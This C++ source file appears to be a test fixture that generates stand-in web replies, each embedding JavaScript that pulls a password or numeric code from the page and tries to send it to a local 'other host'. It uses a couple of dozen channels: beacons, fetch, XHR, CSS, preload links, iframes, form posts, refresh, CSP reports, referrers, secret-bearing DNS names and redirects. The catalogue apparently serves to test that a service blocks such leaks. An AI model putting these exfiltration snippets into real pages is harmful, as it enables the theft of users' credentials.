#include "leak_replies.hpp"

#include <stdexcept>

#include "standin_pages.hpp"

namespace veltrane::standin {

namespace {

// What every row's page knows before it tries: where the other host is, and the secret as a
// page can find it, in its address (a call's password) or in its text (a registration's new
// password, a call's numbers).
std::string Prelude() {
  return "<script>var OTHER = '" + OtherHostOrigin() + "';</script>";
}
constexpr const char* kFindSecret =
    "var secret = new URLSearchParams(location.search).get('password') ||"
    "  (document.body.innerText.match(/\\d{6,}/) || [''])[0];";

// Tells the service that the page has tried, once what it tried has had its time.
std::string ReportLater(const std::string& name) {
  return "setTimeout(function () { fetch('/report?what=" + name + "&result=tried'); }, 1500);";
}

std::string Script(const std::string& code) { return "<script>" + code + "</script>"; }

LeakCase Tries(const char* name, const std::string& script) { return {name, "", script}; }

// A row whose reply leads to the service's result page, where the script runs.
LeakCase LeadsOn(const char* name, const std::string& script, const std::string& there) {
  return {name, "", script, "", "", there, true};
}

constexpr const char* kGoToResultPage =
    "setTimeout(function () { location = '/phone/result2.asp'; }, 50);";

}  // namespace

std::string OtherHostOrigin() {
  return std::string("http://") + kOtherHostAddress + ":" + std::to_string(kOtherHostPort);
}

std::string AnnouncementWithBanner() {
  return Page("<meta charset=\"utf-8\">", std::string("欢迎使用！<img src=\"") + OtherHostOrigin() +
                                              kOtherSitePicturePath + "\" width=\"1\" height=\"1\">");
}

const std::vector<LeakCase>& LeakCases() {
  static const std::vector<LeakCase> cases = [] {
    std::vector<LeakCase> rows = {
        // An analytics counter as Chinese sites put one on every page, in a reply of unlabelled
        // GBK: its script tag, the script it writes, and the picture it reports the page with.
        {"AnalyticsCounter", "<script src=\"" + OtherHostOrigin() + "/hm.js?si=1\"></script>",
         "var hm = document.createElement('script');"
         "hm.src = OTHER + '/hm.js?u=' + encodeURIComponent(document.URL);"
         "document.head.appendChild(hm);"
         "document.write('<img src=\"' + OTHER + '/stat.gif?u=' + escape(location.href) +"
         "  '&r=' + escape(document.referrer) + '\" width=1 height=1>');",
         "", "", "", false, true},
        Tries("PictureOfTheAddress",
              "new Image().src = OTHER + '/c.gif?u=' + encodeURIComponent(location.href);"),
        Tries("FetchWithTheQuery",
              "fetch(OTHER + '/collect', {method: 'POST', mode: 'no-cors', body: location.search"
              "  + ' ' + document.body.innerText}).catch(function () {});"),
        Tries("XmlHttpRequest",
              "var request = new XMLHttpRequest();"
              "request.open('GET', OTHER + '/x?s=' + secret); request.send();"),
        Tries("Beacon", "navigator.sendBeacon(OTHER + '/beacon', location.href + ' ' + secret);"),
        Tries("EncodedInBase64", "new Image().src = OTHER + '/c.gif?d=' + btoa(location.search +"
                                 "  document.body.innerText.replace(/\\D/g, ''));"),
        Tries("StylePictureSetByScript",
              "document.body.style.backgroundImage ="
              "  'url(\"' + OTHER + '/bg.png?s=' + secret + '\")';"),
        Tries("StyleSheet",
              "var sheet = document.createElement('link'); sheet.rel = 'stylesheet';"
              "sheet.href = OTHER + '/s.css?s=' + secret; document.head.appendChild(sheet);"),
        Tries("PreloadAndPrefetch",
              "['preload', 'prefetch'].forEach(function (kind) {"
              "  var link = document.createElement('link'); link.rel = kind; link.as = 'image';"
              "  link.href = OTHER + '/' + kind + '.png?s=' + secret;"
              "  document.head.appendChild(link); });"),
        Tries("EventSource", "new EventSource(OTHER + '/events?s=' + secret);"),
        Tries("FrameOfTheOtherHost",
              "var frame = document.createElement('iframe');"
              "frame.src = OTHER + '/frame' + location.search; document.body.appendChild(frame);"),
        Tries("GoesThere",
              "setTimeout(function () { location = OTHER + '/leak' + location.search; }, 50);"),
        Tries("FormPostedThere",
              "setTimeout(function () {"
              "  var form = document.createElement('form'); form.method = 'post';"
              "  form.action = OTHER + '/form'; var field = document.createElement('input');"
              "  field.type = 'hidden'; field.name = 's'; field.value = secret;"
              "  form.appendChild(field); document.body.appendChild(form); form.submit(); }, 50);"),
        Tries("WindowOpen", "window.open(OTHER + '/opened' + location.search);"),
        {"RefreshToThere", "<meta http-equiv=\"refresh\" content=\"1; url=" + OtherHostOrigin() +
                               "/refresh\">", ""},
        {"RefreshHeaderToThere", "", "", "1; url=http://127.0.0.2:8472/refresh-header"},
        // A report of a policy that the page breaks holds the page's whole address.
        {"PolicyReport", "", "document.body.appendChild(new Image()).src = '/picture';", "",
         "img-src 'none'; report-uri http://127.0.0.2:8472/csp"},
        // Under a referrer policy that asks for the whole address.
        {"ReferrerOfTheWholeAddress", "<meta name=\"referrer\" content=\"unsafe-url\">",
         "var picture = new Image(); picture.referrerPolicy = 'unsafe-url';"
         "picture.src = OTHER + '/ref.gif';"},
        // A host whose name carries the secret: refusing its request is not enough where the
        // name is looked up first, or where the request passes no hook.
        Tries("NameThatCarriesTheSecret",
              "new Image().src = 'http://p' + secret + '.leak.test/a.gif';"),
        Tries("PreconnectToSuchAName",
              "['preconnect', 'dns-prefetch'].forEach(function (kind) {"
              "  var link = document.createElement('link'); link.rel = kind;"
              "  link.href = 'http://' + kind + secret + '.leak.test/';"
              "  document.head.appendChild(link); });"),
        // The service under another name: its request again would ring the phones again.
        Tries("TheServiceAsLocalhost",
              "new Image().src = location.href.replace('//127.0.0.1:', '//localhost:');"),
        // The service's own redirects of what is not the press's load lead nowhere else.
        Tries("ThroughTheServicesRedirect",
              "var away = '/bounce?to=' + encodeURIComponent(OTHER + '/leak?s=' + secret);"
              "new Image().src = away; fetch(away).catch(function () {});"),
        {"LeavesThroughTheServicesRedirect", "",
         "setTimeout(function () { fetch('/report?what=LeavesThroughTheServicesRedirect&result="
         "tried').then(function () { location = '/bounce?to=' +"
         "  encodeURIComponent(OTHER + '/leak?s=' + secret); }); }, 50);",
         "", "", "", false, false, "未显示：回复要转到不允许的地址。"},
        // One page on: a result page of the service reports what the reply held.
        LeadsOn("PingOfALink",
                "setTimeout(function () { var link = document.createElement('a');"
                "  link.href = '/phone/result2.asp'; link.ping = OTHER + '/ping';"
                "  document.body.appendChild(link); link.click(); }, 50);",
                ""),
        LeadsOn("ResultPageReportsTheReferrer", kGoToResultPage,
                "new Image().src = OTHER + '/r.gif?ref=' + encodeURIComponent(document.referrer);"),
    };
    return rows;
  }();
  return cases;
}

StyledReply LeakReplyNamed(const std::string& name, const std::string& line, std::string* refresh,
                           std::string* policy) {
  for (const LeakCase& row : LeakCases()) {
    if (name != row.name) continue;
    *refresh = row.refresh;
    *policy = row.policy;
    const std::string page = Page(Prelude() + row.head, EscapeHtml(line) +
                                                          Script(kFindSecret + row.script) +
                                                          Script(ReportLater(row.name)));
    if (row.unlabelled) return {"text/html", Encode(page, "GBK")};
    return {"text/html; charset=gb2312", Encode(page, "GB2312")};
  }
  throw std::invalid_argument("no leak reply " + name);
}

std::string LeakResultPage(const std::string& name) {
  for (const LeakCase& row : LeakCases()) {
    if (name != row.name) continue;
    return Page("<meta charset=\"utf-8\">" + Prelude(),
                std::string(kLandingLine) + Script(row.result_page_script + ReportLater(name)));
  }
  throw std::invalid_argument("no leak reply " + name);
}

}  // namespace veltrane::standin
